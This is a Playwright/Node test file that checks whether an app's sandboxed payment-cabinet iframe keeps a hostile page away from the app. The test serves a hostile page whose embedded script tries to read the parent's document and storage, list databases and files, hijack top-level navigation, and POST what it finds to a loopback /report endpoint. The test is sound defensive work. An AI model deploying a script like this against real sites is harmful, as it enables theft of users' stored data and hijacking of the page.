// The payment cabinet on an origin of its own: a hostile cabinet page finds none of the app's
// storage, cannot replace the app, and the blocked address prefix is still refused.
import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import { after, before, test } from 'node:test';

import type { Page } from 'playwright-core';

import { reexecOnLoopbackOnly } from '../devservice/sip/loopbackOnly';
import { eventually } from '../devservice/sip/testHelpers';
import { servePreview } from '../scripts/previewServer';
import { previewRun, type ServedPreview } from './harness';
import { shot } from './shots';

reexecOnLoopbackOnly(__filename);

// The hostile web host: another loopback address of the test's own network, port 8080.
const hostileHost = '127.0.0.2';

const run = previewRun({ sip: false });
let hostile: Server;
let hostilePreview: ServedPreview;
const reports: Record<string, unknown>[] = [];

function hostilePage(blocked: string): string {
  return `<!doctype html><html lang="ru"><head><meta charset="utf-8"><title>Кабинет</title></head>
<body><h1>Кабинет</h1>
<a id="top" target="_top" href="/elsewhere">Наверх</a>
<a id="blocked" href="${blocked}watch">Видео</a>
<script>
(async () => {
  const found = {};
  const tryRead = (read) => { try { return read(); } catch { return 'refused'; } };
  found.parentDocument = tryRead(() => parent.document.title);
  found.parentStorage = tryRead(() => Object.keys(parent.localStorage));
  found.storage = Object.keys(localStorage);
  found.databases = (await indexedDB.databases()).map((d) => d.name);
  found.files = [];
  try {
    for await (const name of (await navigator.storage.getDirectory()).keys()) found.files.push(name);
  } catch (error) { found.files = String(error); }
  found.top = tryRead(() => { top.location.href = '/replaced'; return 'asked'; });
  await fetch('/report', { method: 'POST', body: JSON.stringify(found) });
})();
</script></body></html>`;
}

before(async () => {
  hostile = createServer((req, res) => {
    if (req.url === '/report') {
      const chunks: Buffer[] = [];
      req.on('data', (chunk: Buffer) => chunks.push(chunk));
      req.on('end', () => {
        reports.push(JSON.parse(Buffer.concat(chunks).toString()) as Record<string, unknown>);
        res.end();
      });
      return;
    }
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(hostilePage(run.service.settings.blockedUrlPrefix));
  });
  await new Promise<void>((resolve) => hostile.listen(8080, hostileHost, resolve));
});

after(async () => {
  await hostilePreview?.close();
  await new Promise((resolve) => hostile?.close(resolve));
});

/** A fresh phone on the given preview: the demo number registered, the cabinet opened. */
async function openCabinet(url: string, width = 412, height = 860): Promise<Page> {
  const context = await run.browser.newContext({ viewport: { width, height } });
  const page = await context.newPage();
  await page.goto(url);
  await page
    .getByLabel('Ваш номер телефона без +7 или 8')
    .fill(run.service.settings.demoPhoneNumber);
  await page.getByRole('button', { name: 'Demo' }).click();
  await page.getByRole('button', { name: 'Меню' }).click();
  await page.getByRole('button', { name: 'Личный кабинет' }).click();
  return page;
}

const cabinetFrame = (page: Page) => page.frames().find((f) => f !== page.mainFrame());

test('the cabinet is framed on its own origin, sandboxed, without the right to move the app', async () => {
  const page = await openCabinet(run.preview.url);
  const cabinet = page.frameLocator('iframe[title="Веб-страница"]');
  await cabinet.getByRole('heading', { name: 'Личный кабинет' }).waitFor();
  const { origin } = new URL(run.preview.url);
  assert.notEqual(run.preview.cabinetOrigin, origin);
  assert.equal(cabinetFrame(page)?.url(), `${run.preview.cabinetOrigin}/RizuzazEduzaru/`);
  const sandbox = await page.locator('iframe[title="Веб-страница"]').getAttribute('sandbox');
  assert.deepEqual(sandbox?.split(' ').sort(), [
    'allow-forms',
    'allow-same-origin',
    'allow-scripts',
  ]);
  await page.waitForTimeout(300);
  await shot(page, 'cabinet-own-origin');
  await page.setViewportSize({ width: 860, height: 412 });
  await page.waitForTimeout(300);
  await shot(page, 'cabinet-own-origin-landscape');
  await page.context().close();
});

test('a hostile cabinet page reads none of the app’s storage and cannot replace the app', async () => {
  hostilePreview = await servePreview('dist', 0, {
    webHost: hostileHost,
    blockedUrlPrefix: run.service.settings.blockedUrlPrefix,
  });
  const page = await openCabinet(hostilePreview.url);
  const cabinet = page.frameLocator('iframe[title="Веб-страница"]');
  await cabinet.getByRole('heading', { name: 'Кабинет' }).waitFor();
  await eventually(
    async () => reports.length,
    (count) => count === 1,
  );
  // The app's own storage holds its preferences, its database and its key by now.
  const appStorage = await page.evaluate(async () => ({
    storage: Object.keys(localStorage).length,
    databases: (await indexedDB.databases()).length,
  }));
  assert.ok(appStorage.storage > 0 || appStorage.databases > 0);
  assert.deepEqual(reports[0], {
    parentDocument: 'refused',
    parentStorage: 'refused',
    storage: [],
    databases: [],
    files: [],
    top: reports[0]!.top,
  });

  // Neither the script's top navigation nor a link aimed at the top moved the app.
  await cabinet.locator('#top').click();
  await page.waitForTimeout(500);
  assert.equal(page.url(), hostilePreview.url);
  await cabinet.getByRole('heading', { name: 'Кабинет' }).waitFor();

  // The blocked prefix is refused inside the page: it stays where it is.
  const before = cabinetFrame(page)?.url();
  await cabinet.locator('#blocked').click();
  await page.waitForTimeout(500);
  assert.equal(cabinetFrame(page)?.url(), before);
  await cabinet.getByRole('heading', { name: 'Кабинет' }).waitFor();
  await page.context().close();
});
